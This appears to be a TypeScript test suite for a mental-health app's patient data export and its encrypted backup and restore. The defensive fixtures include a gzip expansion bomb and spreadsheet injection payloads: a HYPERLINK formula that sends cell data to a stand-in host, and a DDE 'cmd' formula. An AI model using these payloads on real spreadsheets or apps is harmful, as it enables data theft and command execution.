import { createHash } from 'node:crypto';
import { readFileSync } from 'node:fs';
import { gzipSync } from 'node:zlib';
import { unzipSync } from 'fflate';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { relogio } from '../../../core/utils/relogio';
import { impressao } from '../../../testing/banco';
import { salvarCheckinV1, respostasV1 } from '../../../testing/checkins_v1';
import { ANA, BIA, prepararPacientes } from '../../../testing/pacientes';
import { DatabaseService } from '../../../services/database/database_service';
import { AvaliacaoService } from '../../assessment/services/avaliacao_service';
import { historicoGlobal } from '../../checkin/domain/historico_global';
import { CryptoUtils } from '../../../core/utils/crypto_utils';
import {
  ITERACOES_COPIA,
  MENSAGEM_RECUSA,
  RecusaCopia,
  selarCopia,
  TAMANHO_CABECALHO,
  TAMANHO_MAXIMO_CONTEUDO,
  VERSAO_COPIA,
} from './copia_seguranca';
import { OfertaRestauracao } from './oferta_restauracao';
import { MeusDadosService, type CopiaAberta } from './meus_dados_service';

/**
 * Derived from the helper's return type, so the fixture's shape is declared in one place.
 */
type Fixture = Awaited<ReturnType<typeof prepararPacientes>>;
const SENHA = 'senha da cópia 1';
// The byte-order mark is kept, so the tests see it.
const decodificar = (b: Uint8Array) => new TextDecoder('utf-8', { ignoreBOM: true }).decode(b);

/**
 * Queries the connection of the fixture it is given, not the `DatabaseService` singleton, so it
 * can still read Ana's device after a new one has been set up.
 */
const contaUuid = async (t: Fixture, id: number) =>
  String(
    (await t.conexao.query('SELECT conta_uuid FROM usuarios WHERE id = ?', [id]))[0]!['conta_uuid'],
  );

/** When Ana's screening is saved: late in the evening, so in Brazil it is already the next day in UTC. */
const AVALIADA_EM = new Date(2026, 4, 3, 23, 30, 0, 0);
/** A moment as a person in Brazil reads it, by another formatter than the app's. */
const dataBr = (d: Date) => d.toLocaleDateString('pt-BR');
const horaBr = (d: Date) => d.toLocaleTimeString('pt-BR', { hour: '2-digit', minute: '2-digit' });
/** "AAAAMMDD" of the local day, as the files' names carry it. */
const diaLocal = (d: Date) => d.toLocaleDateString('sv-SE').replaceAll('-', '');
const sha256 = (texto: string) => createHash('sha256').update(texto).digest('hex');

/** Ana's device: two questionnaire check-ins, one older plain one, one screening result; Bia's too. */
async function aparelhoDaAna(): Promise<Fixture> {
  const t = await prepararPacientes();
  vi.spyOn(relogio, 'agora').mockReturnValue(new Date(2026, 2, 9, 7, 6, 0, 0));
  await salvarCheckinV1(ANA, { cansaco: 37.5, sentimento: 'Calma; leve', emoji: '🙂' });
  vi.spyOn(relogio, 'agora').mockReturnValue(new Date(2026, 4, 2, 21, 30, 0, 0));
  await salvarCheckinV1(
    ANA,
    { data_iso: '2026-05-02T21:29:00.000', data_formatada: '02/05/2026', bem_estar: 71 },
    respostasV1({ Q01: 100, Q12: 0 }),
  );
  await DatabaseService.instance.inserirCheckin(
    {
      data_iso: '2025-12-24T08:00:00.000',
      data_formatada: '24/12/2025',
      sentimento: 'Feliz',
      emoji: '😀',
      cansaco: 10,
      ansiedade: 20,
      sono: 30,
      produtividade: 62.5,
      atividade_significativa: null,
      bem_estar: 80,
      principal_ponto: 'Família',
      cor_valor: 4283215696,
      humor_frequencia: '',
      interesse_frequencia: '',
      exaustao_burnout: '',
      distanciamento_burnout: '',
    },
    null,
    ANA,
  );
  await salvarCheckinV1(BIA, { sentimento: 'de outra pessoa' });
  vi.spyOn(relogio, 'agora').mockReturnValue(AVALIADA_EM);
  await t.entrarComo(ANA);
  await AvaliacaoService.instance.registrar('PHQ9', 'op-phq', [1, 2, 3, 0, 1, 2, 3, 0, 1]);
  await t.entrarComo(BIA);
  await AvaliacaoService.instance.registrar('GAD7', 'op-bia', [3, 3, 3, 3, 3, 3, 3]);
  await t.entrarComo(ANA);
  return t;
}

/** A fresh installation where the same account (same `conta_uuid`) is signed in. */
async function aparelhoNovo(uuid: string): Promise<Fixture> {
  const t = await prepararPacientes();
  // Local id and email differ from those on the first device. The shared `conta_uuid` is what ties
  // the two accounts together, so a restore that relied on ids or email would fail here.
  await t.db.insert('usuarios', {
    id: 9,
    nome: 'Ana',
    email: 'ana.nova@example.com',
    senha: 'h',
    criado_em: '2027-01-01T00:00:00.000',
    conta_uuid: uuid,
    tipo_usuario: 'paciente',
  });
  await t.entrarComo(9);
  return t;
}

/** Each user's check-ins as the history and the records read them, local ids left out. */
async function registros(t: Fixture, usuarioId: number) {
  // Sorted by the record's own date, since ids are assigned per device and would not give a
  // comparable order.
  const checkins = await t.conexao.query(
    'SELECT * FROM checkins WHERE usuario_id = ? ORDER BY data_iso',
    [usuarioId],
  );
  // The answers come from the singleton, the other queries from `t`. Call this while `t` is the
  // current device, or the two halves would describe different databases.
  const respostas = await DatabaseService.instance.listarRespostasQuestionariosUsuario(usuarioId);
  // Drops `id`, `usuario_id` and `checkin_id`, which may differ after a restore. `operacao_id`
  // stays, because it must survive the trip unchanged.
  return {
    checkins: checkins.map(({ id, usuario_id: _u, ...resto }): Record<string, unknown> => ({
      ...resto,
      respostas: (respostas.get(Number(id)) ?? []).map(({ checkin_id: _c, ...r }) => r),
    })),
    questionarios: await t.conexao.query(
      'SELECT q.versao_questionario, q.versao_pontuacao, q.criado_em FROM checkin_questionarios q JOIN checkins c ON c.id = q.checkin_id WHERE q.usuario_id = ? ORDER BY c.data_iso',
      [usuarioId],
    ),
    avaliacoes: await t.conexao.query(
      'SELECT instrumento, versao, pontuacao, criado_em, operacao_id FROM avaliacoes WHERE usuario_id = ?',
      [usuarioId],
    ),
  };
}

/**
 * A current-version file for `uuid` whose sealed body is `corpo` exactly as given (no gzip of
 * ours): the header and key of a genuine backup, so only the body is hand-made.
 */
async function comCorpo(corpo: Uint8Array, uuid: string): Promise<Uint8Array> {
  const cabecalho = (await selarCopia(new Uint8Array(), SENHA, uuid)).slice(0, TAMANHO_CABECALHO);
  const chave = await CryptoUtils.chaveAesGcmPbkdf2(
    SENHA,
    cabecalho.slice(14, 30),
    ITERACOES_COPIA,
  );
  const cifrado = await crypto.subtle.encrypt(
    { name: 'AES-GCM', iv: cabecalho.slice(30, 42), additionalData: cabecalho },
    chave,
    corpo as BufferSource,
  );
  return new Uint8Array([...cabecalho, ...new Uint8Array(cifrado)]);
}

// The fixtures leave `relogio.agora` mocked; without this the fixed time would leak into the next
// test.
afterEach(() => vi.restoreAllMocks());

describe('exporting my data', () => {
  it('shares one zip with both spreadsheets and the complete JSON of this patient only', async () => {
    const t = await aparelhoDaAna();
    vi.spyOn(relogio, 'agora').mockReturnValue(new Date(2026, 6, 1, 10, 0, 0, 0));
    await MeusDadosService.exportar();
    expect(t.env.shared.map((s) => s.fileName)).toEqual(['velunor_dados_20260701.zip']);
    const arquivos = unzipSync(t.env.shared[0]!.bytes);
    expect(Object.keys(arquivos).sort()).toEqual([
      'avaliacoes.csv',
      'checkins.csv',
      'dados.json',
      'plano_seguranca.csv',
    ]);

    const checkins = decodificar(arquivos['checkins.csv']!);
    expect(checkins.slice(0, checkins.indexOf('\r\n'))).toBe(
      '\uFEFFData e hora;Bem-estar (%);Cansaço (%);Ansiedade (%);Falta de sono (%);Sentimento;Emoji;' +
        'Humor;Disposição;Qualidade do sono;Descanso;Estresse;Ansiedade;Concentração;Motivação;' +
        'Bem-estar físico;Sobrecarga;Conexão social;Bem-estar geral',
    );
    const linhas = checkins.slice(1).trimEnd().split('\r\n');
    expect(linhas).toHaveLength(4);
    expect(linhas[1]).toBe(
      `09/03/2026 07:05;54;37,5;75;25;"Calma; leve";🙂;${respostasV1()
        .map((r) => r.rotulo_resposta)
        .join(';')}`,
    );
    expect(linhas[2]).toMatch(/^02\/05\/2026 21:29;71;75;75;25;;;Muito bom;.*;Muito ruim$/);
    // A plain check-in has no answers: its twelve cells stay empty.
    expect(linhas[3]).toBe(`24/12/2025 08:00;80;10;20;30;Feliz;😀${';'.repeat(12)}`);

    const avaliacoes = decodificar(arquivos['avaliacoes.csv']!);
    expect(avaliacoes.slice(1).trimEnd().split('\r\n')).toEqual([
      'Data e hora;Instrumento;Pontuação;Máximo',
      `${dataBr(AVALIADA_EM)} ${horaBr(AVALIADA_EM)};PHQ-9;13;27`,
    ]);

    const json = decodificar(arquivos['dados.json']!);
    const dados = JSON.parse(json);
    expect(dados.formato).toBe(1);
    expect(dados.conta).toEqual({
      nome: 'Ana',
      email: 'ana@example.com',
      tipo_usuario: 'paciente',
      criado_em: '2026-01-01T00:00:00.000',
    });
    expect(dados.checkins).toHaveLength(3);
    expect(dados.checkins[0].questionario.respostas).toHaveLength(12);
    expect(dados.checkins[2].questionario).toBeNull();
    expect(dados.avaliacoes).toEqual([
      expect.objectContaining({ instrumento: 'PHQ9', pontuacao: 13, operacao_id: 'op-phq' }),
    ]);
    for (const proibido of [
      'senha',
      'salt',
      'conta_uuid',
      'usuario_id',
      'de outra pessoa',
      'op-bia',
    ])
      expect(json).not.toContain(proibido);
    expect(json).not.toContain(await contaUuid(t, ANA));
  });
});

describe('files of the signed-in patient', () => {
  it('names the export and the backup by the local day, late in the evening too', async () => {
    const t = await prepararPacientes();
    await t.entrarComo(ANA);
    // In Brazil, already the next day in UTC.
    const noite = new Date(2026, 6, 1, 22, 30, 0, 0);
    vi.spyOn(relogio, 'agora').mockReturnValue(noite);
    await MeusDadosService.exportar();
    await MeusDadosService.criarCopia(SENHA);
    expect(t.env.shared.map((s) => s.fileName)).toEqual([
      `velunor_dados_${diaLocal(noite)}.zip`,
      `velunor_copia_${diaLocal(noite)}.velunor`,
    ]);
  });

  it("carries the signed-in account, not the phone's first, in the export and the backup", async () => {
    const t = await aparelhoDaAna();
    await t.entrarComo(BIA);
    await MeusDadosService.exportar();
    const json = JSON.parse(decodificar(unzipSync(t.env.shared[0]!.bytes)['dados.json']!));
    expect(json.conta).toMatchObject({ nome: 'Bia', email: 'bia@example.com' });
    await MeusDadosService.criarCopia(SENHA);
    const copia = t.env.shared[1]!.bytes;
    expect(Buffer.from(copia.subarray(42, 74)).toString('hex')).toBe(
      sha256(await contaUuid(t, BIA)),
    );
    // Bia's own backup opens for her, and holds her two records, both already here.
    const aberta = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
    expect(await MeusDadosService.restaurar(aberta.dados)).toEqual({
      checkins: 0,
      avaliacoes: 0,
      jaPresentes: 2,
    });
  });
});

describe('backup and restore', () => {
  let a: Fixture;
  let copia: Uint8Array;
  // Leaves Ana's device as the current one, with its sealed copy in `copia`. A test that needs a
  // second device has to create it itself.
  beforeEach(async () => {
    a = await aparelhoDaAna();
    vi.spyOn(relogio, 'agora').mockReturnValue(new Date(2026, 6, 1, 10, 0, 0, 0));
    await MeusDadosService.criarCopia(SENHA);
    expect(a.env.shared.map((s) => s.fileName)).toEqual(['velunor_copia_20260701.velunor']);
    copia = a.env.shared[0]!.bytes;
  });

  it.each([
    [1, 1, 1, 'Restauração concluída: 1 check-in e 1 avaliação; 1 já estava neste aparelho.'],
    [2, 0, 3, 'Restauração concluída: 2 check-ins e 0 avaliações; 3 já estavam neste aparelho.'],
  ])('tells %i check-ins, %i screenings and %i already here in words that agree', (c, a, j, t) => {
    expect(MeusDadosService.textoConclusao({ checkins: c, avaliacoes: a, jaPresentes: j })).toBe(t);
  });

  it('seals the records: header in the clear, nothing of them readable', async () => {
    expect(decodificar(copia.subarray(0, 8))).toBe('VELUNORC');
    const vista = new DataView(copia.buffer, copia.byteOffset);
    // Written out, not the constant: a lowered constant must fail here.
    expect([vista.getUint16(8), vista.getUint32(10)]).toEqual([2, 600_000]);
    const uuid = await contaUuid(a, ANA);
    expect(Buffer.from(copia.subarray(42, 74)).toString('hex')).toBe(sha256(uuid));
    const texto = Buffer.from(copia).toString('latin1');
    for (const claro of ['Calma', 'Ana', 'PHQ9', uuid]) expect(texto).not.toContain(claro);
  });

  it('draws a salt and an IV of its own for every backup, under the same password too', async () => {
    await MeusDadosService.criarCopia(SENHA);
    const outra = a.env.shared[1]!.bytes;
    const campos = (c: Uint8Array) => ({
      salt: Buffer.from(c.subarray(14, 30)).toString('hex'),
      iv: Buffer.from(c.subarray(30, 42)).toString('hex'),
    });
    const [primeira, segunda] = [campos(copia), campos(outra)];
    expect(segunda.salt).not.toBe(primeira.salt);
    expect(segunda.iv).not.toBe(primeira.iv);
    for (const { salt, iv } of [primeira, segunda]) {
      expect(salt).not.toMatch(/^0+$/);
      expect(iv).not.toMatch(/^0+$/);
    }
    // Each still opens under the password.
    expect(await MeusDadosService.abrir(outra, SENHA)).toMatchObject({ dados: { formato: 1 } });
  });

  it('compresses the records before sealing them', async () => {
    const { dados } = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
    const json = new TextEncoder().encode(JSON.stringify(dados));
    // Sealed as they are, the records would take their JSON's length and the tag.
    expect(copia.length - TAMANHO_CABECALHO - 16).toBeLessThan(json.length / 2);
  });

  it('opens and restores a backup of the release before compression', async () => {
    // Written by that release for this account, password SENHA, at the lowest count accepted.
    const arquivo = new Uint8Array(
      readFileSync(new URL('./fixtures/copia_v1.velunor', import.meta.url)),
    );
    expect(new DataView(arquivo.buffer).getUint16(8)).toBe(1);
    const b = await aparelhoNovo('0156bb97-ef34-4a8c-9e50-95d4450766bc');
    expect(await MeusDadosService.conferir(arquivo)).toBeNull();
    const aberta = (await MeusDadosService.abrir(arquivo, SENHA)) as CopiaAberta;
    expect(MeusDadosService.textoConclusao(await MeusDadosService.restaurar(aberta.dados))).toBe(
      'Restauração concluída: 3 check-ins e 1 avaliação; 0 já estavam neste aparelho.',
    );
    const restaurado = await registros(b, 9);
    expect(
      restaurado.checkins.map((c) => [c['sentimento'], (c['respostas'] as unknown[]).length]),
    ).toEqual([
      ['Feliz', 0],
      ['Calma; leve', 12],
      ['', 12],
    ]);
    expect(restaurado.avaliacoes.map((a) => a['instrumento'])).toEqual(['PHQ9']);
  });

  it('restores on a new installation of the same account, with its dates, once', async () => {
    const esperado = await registros(a, ANA);
    const b = await aparelhoNovo(await contaUuid(a, ANA));
    await salvarCheckinV1(9, { sentimento: 'já deste aparelho' });
    expect(await MeusDadosService.conferir(copia)).toBeNull();
    const aberta = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
    // The screening is the newest record: the range ends on the day the clock gave it.
    expect(aberta.resumo).toBe(`3 check-ins e 1 avaliação, de 24/12/2025 a ${dataBr(AVALIADA_EM)}`);

    // Home's offer of a restore goes once one has finished.
    await OfertaRestauracao.oferecer(9, 'uid-ana');
    const r = await MeusDadosService.restaurar(aberta.dados);
    expect(await OfertaRestauracao.para(9, 'uid-ana')).toBe(false);
    expect(MeusDadosService.textoConclusao(r)).toBe(
      'Restauração concluída: 3 check-ins e 1 avaliação; 0 já estavam neste aparelho.',
    );
    const restaurado = await registros(b, 9);
    expect(restaurado.checkins.filter((c) => c['sentimento'] !== 'já deste aparelho')).toEqual(
      esperado.checkins,
    );
    expect(restaurado.avaliacoes).toEqual(esperado.avaliacoes);
    expect(restaurado.questionarios).toEqual(expect.arrayContaining(esperado.questionarios));
    // The history cache reloaded: the device's own check-in, then the three restored, in the file's order.
    expect(historicoGlobal.value.map((e) => e['bemEstar'])).toEqual([54, 54, 71, 80]);

    const antes = await impressao(b.conexao);
    const outraVez = await MeusDadosService.restaurar(aberta.dados);
    expect(MeusDadosService.textoConclusao(outraVez)).toBe(
      'Restauração concluída: 0 check-ins e 0 avaliações; 4 já estavam neste aparelho.',
    );
    expect(await impressao(b.conexao)).toBe(antes);
  });

  it('refuses, writing nothing and deriving no key beyond the usual count', async () => {
    const b = await aparelhoNovo(await contaUuid(a, ANA));
    const virado = (posicao: number) => {
      const c = copia.slice();
      c[posicao]! ^= 0x01;
      return c;
    };
    const comCabecalho = (versao: number, iteracoes: number) => {
      const c = copia.slice();
      const vista = new DataView(c.buffer);
      vista.setUint16(8, versao);
      vista.setUint32(10, iteracoes);
      return c;
    };
    const pdf = new TextEncoder().encode('%PDF-1.7\n' + 'x'.repeat(400) + '\n%%EOF\n');
    const deOutraConta = await selarCopia(
      new TextEncoder().encode('{}'),
      SENHA,
      await contaUuid(a, BIA),
    );
    // Valid JSON of the genuine records, padded with blanks past the expansion's limit: only
    // the limit refuses it, and a few hundred KB of gzip claim it all.
    const { dados } = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
    const json = JSON.stringify(dados);
    const bomba = gzipSync(
      Buffer.concat([
        Buffer.from(json.slice(0, -1)),
        Buffer.alloc(TAMANHO_MAXIMO_CONTEUDO, ' '),
        Buffer.from('}'),
      ]),
    );
    expect(bomba.length).toBeLessThan(1024 * 1024);
    const uuid = await contaUuid(a, ANA);
    const casos: [string, Uint8Array, string, RecusaCopia, boolean][] = [
      ['wrong password', copia, 'outra senha 123', RecusaCopia.senhaOuDano, true],
      ['a flipped byte in the header (salt)', virado(20), SENHA, RecusaCopia.senhaOuDano, true],
      [
        'a flipped byte in the body',
        virado(TAMANHO_CABECALHO + 100),
        SENHA,
        RecusaCopia.senhaOuDano,
        true,
      ],
      ['a flipped byte in the magic', virado(0), SENHA, RecusaCopia.naoECopia, false],
      ["another account's copy", deOutraConta, SENHA, RecusaCopia.outraConta, false],
      [
        'a body that expands beyond the limit',
        await comCorpo(bomba, uuid),
        SENHA,
        RecusaCopia.senhaOuDano,
        true,
      ],
      [
        'a body that is no gzip',
        await comCorpo(new TextEncoder().encode(json), uuid),
        SENHA,
        RecusaCopia.senhaOuDano,
        true,
      ],
      [
        'a newer version',
        comCabecalho(VERSAO_COPIA + 1, ITERACOES_COPIA),
        SENHA,
        RecusaCopia.versaoNova,
        false,
      ],
      [
        'a huge iteration count',
        comCabecalho(VERSAO_COPIA, 0xffffffff),
        SENHA,
        RecusaCopia.versaoNova,
        false,
      ],
      [
        'a count just above the largest',
        comCabecalho(VERSAO_COPIA, 2_000_001),
        SENHA,
        RecusaCopia.versaoNova,
        false,
      ],
      // No release wrote it: damage, past the header to the password, yet no key derived.
      [
        'too few iterations',
        comCabecalho(VERSAO_COPIA, 99_999),
        SENHA,
        RecusaCopia.senhaOuDano,
        false,
      ],
      ['no iterations', comCabecalho(VERSAO_COPIA, 0), SENHA, RecusaCopia.senhaOuDano, false],
      ['a PDF renamed', pdf, SENHA, RecusaCopia.naoECopia, false],
      ['an empty file', new Uint8Array(), SENHA, RecusaCopia.naoECopia, false],
    ];
    const antes = await impressao(b.conexao);
    for (const [caso, arquivo, senha, recusa, derivaChave] of casos) {
      const derivar = vi.spyOn(crypto.subtle, 'deriveKey');
      const soComSenha = recusa === RecusaCopia.senhaOuDano;
      expect(await MeusDadosService.conferir(arquivo), caso).toBe(soComSenha ? null : recusa);
      expect(await MeusDadosService.abrir(arquivo, senha), caso).toBe(recusa);
      const contagens = derivar.mock.calls.map((c) => (c[0] as Pbkdf2Params).iterations);
      expect(contagens, caso).toEqual(derivaChave ? [ITERACOES_COPIA] : []);
      derivar.mockRestore();
      expect(await impressao(b.conexao), caso).toBe(antes);
    }
    expect(MENSAGEM_RECUSA[RecusaCopia.senhaOuDano]).toBe('Senha incorreta ou arquivo danificado.');
  });

  it('refuses a file over 64 MB before reading it', async () => {
    const lidos: number[] = [];
    const arquivo = (tamanho: number) => ({
      nome: 'x.velunor',
      tamanho,
      ler: async () => {
        lidos.push(tamanho);
        return copia;
      },
    });
    expect(await MeusDadosService.lerCopia(arquivo(64 * 1024 * 1024 + 1))).toBe(
      RecusaCopia.grandeDemais,
    );
    expect(lidos).toEqual([]);
    expect(await MeusDadosService.lerCopia(arquivo(64 * 1024 * 1024))).toBe(copia);
    expect(MENSAGEM_RECUSA[RecusaCopia.grandeDemais]).toBe(
      'Este arquivo é grande demais para ser uma cópia de segurança do Velunor.',
    );
  });

  it('writes nothing when one record of the file breaks a rule of the store', async () => {
    const b = await aparelhoNovo(await contaUuid(a, ANA));
    const aberta = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
    const antes = await impressao(b.conexao);
    const respostas = aberta.dados.checkins[1]!.questionario!.respostas;
    respostas[11] = { ...respostas[11]!, valor_original: 60 };
    await OfertaRestauracao.oferecer(9, 'uid-ana');
    await expect(MeusDadosService.restaurar(aberta.dados)).rejects.toThrow(/Valor de resposta/);
    expect(await impressao(b.conexao)).toBe(antes);
    expect(await OfertaRestauracao.para(9, 'uid-ana')).toBe(true);
  });

  it('tells the share written after each batch, all of them in the one transaction', async () => {
    const b = await aparelhoNovo(await contaUuid(a, ANA));
    const { dados } = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
    const modelo = dados.checkins[1]!;
    const muitos = {
      ...dados,
      checkins: Array.from({ length: 800 }, (_, k) => ({
        ...modelo,
        operacao_id: k.toString(16).padStart(32, '0'),
      })),
    };
    const antes = await impressao(b.conexao);
    const ouvidas: number[] = [];
    const aoProgredir = (f: number) => ouvidas.push(f);
    // The screening is written after every check-in batch: failing there undoes them all.
    b.falha.em = 'INSERT INTO avaliacoes';
    await expect(MeusDadosService.restaurar(muitos, { aoProgredir })).rejects.toThrow(/simulada/);
    expect(ouvidas).toHaveLength(3);
    expect(await impressao(b.conexao)).toBe(antes);

    b.falha.em = undefined;
    ouvidas.length = 0;
    const r = await MeusDadosService.restaurar(muitos, { aoProgredir });
    expect(r).toEqual({ checkins: 800, avaliacoes: 1, jaPresentes: 0 });
    expect(ouvidas).toEqual([...ouvidas].sort((x, y) => x - y));
    expect([ouvidas.length, ouvidas[0]! > 0, ouvidas[2]! < 1, ouvidas.at(-1)]).toEqual([
      4,
      true,
      true,
      1,
    ]);
  });

  describe('a crafted backup, sealed with the right password', () => {
    /** The genuine backup's records changed by `mudar`, sealed again for Ana's account. */
    const forjada = async (mudar: (dados: CopiaAberta['dados']) => void) => {
      const { dados } = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
      mudar(dados);
      const json = new TextEncoder().encode(JSON.stringify(dados));
      return selarCopia(json, SENHA, await contaUuid(a, ANA), 100_000);
    };
    const resposta = (dados: CopiaAberta['dados'], i: number) =>
      dados.checkins[1]!.questionario!.respostas[i]!;

    it.each<[string, (dados: CopiaAberta['dados']) => void]>([
      [
        'an answer label that is a formula',
        (d) =>
          void (resposta(d, 0).rotulo_resposta = '=HYPERLINK("http://x.example/?d="&A2,"clique")'),
      ],
      [
        'a question text of its own',
        (d) => void (resposta(d, 3).pergunta_texto = 'Outra pergunta?'),
      ],
      // "Muito bom" is Q01's label, but for 100, not for 0.
      ['the label of another value', (d) => void (resposta(d, 11).rotulo_resposta = 'Muito bom')],
      [
        "another question's label",
        (d) => void (resposta(d, 0).rotulo_resposta = 'Totalmente descansado(a)'),
      ],
      [
        'a questionnaire version no release wrote',
        (d) => void (d.checkins[1]!.questionario!.versao_questionario = 2),
      ],
      // The store has no range check: this refusal is the only guard.
      ['a PHQ-9 total past 27', (d) => void (d.avaliacoes[0]!.pontuacao = 28)],
    ])('refuses %s as damage and writes nothing', async (_caso, mudar) => {
      const arquivo = await forjada(mudar);
      const b = await aparelhoNovo(await contaUuid(a, ANA));
      const antes = await impressao(b.conexao);
      expect(await MeusDadosService.conferir(arquivo)).toBeNull();
      expect(await MeusDadosService.abrir(arquivo, SENHA)).toBe(RecusaCopia.senhaOuDano);
      expect(await impressao(b.conexao)).toBe(antes);
    });

    it('restores free texts as they are, and the export then defuses them', async () => {
      const formulas = [
        '=HYPERLINK("http://x.example/?d="&A2,"clique")',
        "+1+cmd|' /C calc'!A0",
        '-2+3',
        '@SUM(A1)',
        '\t=1',
        '\r=1',
      ];
      const arquivo = await forjada((d) => {
        d.checkins[0]!.sentimento = formulas[0]!;
        d.checkins[0]!.emoji = formulas[1]!;
        d.checkins[1]!.sentimento = formulas[2]!;
        d.checkins[1]!.emoji = formulas[3]!;
        d.checkins[2]!.sentimento = formulas[4]!;
        d.checkins[2]!.emoji = formulas[5]!;
      });
      const b = await aparelhoNovo(await contaUuid(a, ANA));
      const aberta = (await MeusDadosService.abrir(arquivo, SENHA)) as CopiaAberta;
      await MeusDadosService.restaurar(aberta.dados);
      await MeusDadosService.exportar();
      const arquivos = unzipSync(b.env.shared.at(-1)!.bytes);
      const linhas = decodificar(arquivos['checkins.csv']!).slice(1).split('\r\n').slice(1, 4);
      // Data e hora; four percentages; Sentimento; Emoji: numbers and dates as they are.
      expect(
        linhas.map((l) => l.match(/^(\d\d\/\d\d\/\d{4} \d\d:\d\d);([\d,]+;){4}/)?.[1]),
      ).not.toContain(undefined);
      expect(linhas.map((l) => l.split(';').slice(5, 7).join(';'))).toEqual([
        `"'=HYPERLINK(""http://x.example/?d=""&A2,""clique"")";'+1+cmd|' /C calc'!A0`,
        "'-2+3;'@SUM(A1)",
        `'\t=1;"'\r=1"`,
      ]);
      // The JSON keeps every text exactly.
      const json = JSON.parse(decodificar(arquivos['dados.json']!)) as CopiaAberta['dados'];
      expect(json.checkins.flatMap((c) => [c.sentimento, c.emoji])).toEqual(formulas);
    });
  });

  it('restores check-ins without an operation that differ only in their feeling, each once', async () => {
    const b = await aparelhoNovo(await contaUuid(a, ANA));
    const aberta = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
    const simples = aberta.dados.checkins.find((c) => c.operacao_id === null)!;
    const dados = {
      ...aberta.dados,
      checkins: [simples, { ...simples, sentimento: 'Grata' }],
      avaliacoes: [],
    };
    expect(await MeusDadosService.restaurar(dados)).toEqual({
      checkins: 2,
      avaliacoes: 0,
      jaPresentes: 0,
    });
    expect(await MeusDadosService.restaurar(dados)).toEqual({
      checkins: 0,
      avaliacoes: 0,
      jaPresentes: 2,
    });
    const restaurados = await b.conexao.query(
      'SELECT sentimento FROM checkins WHERE usuario_id = 9 AND operacao_id IS NULL ORDER BY sentimento',
    );
    expect(restaurados.map((c) => c['sentimento'])).toEqual([simples.sentimento, 'Grata']);
  });
});
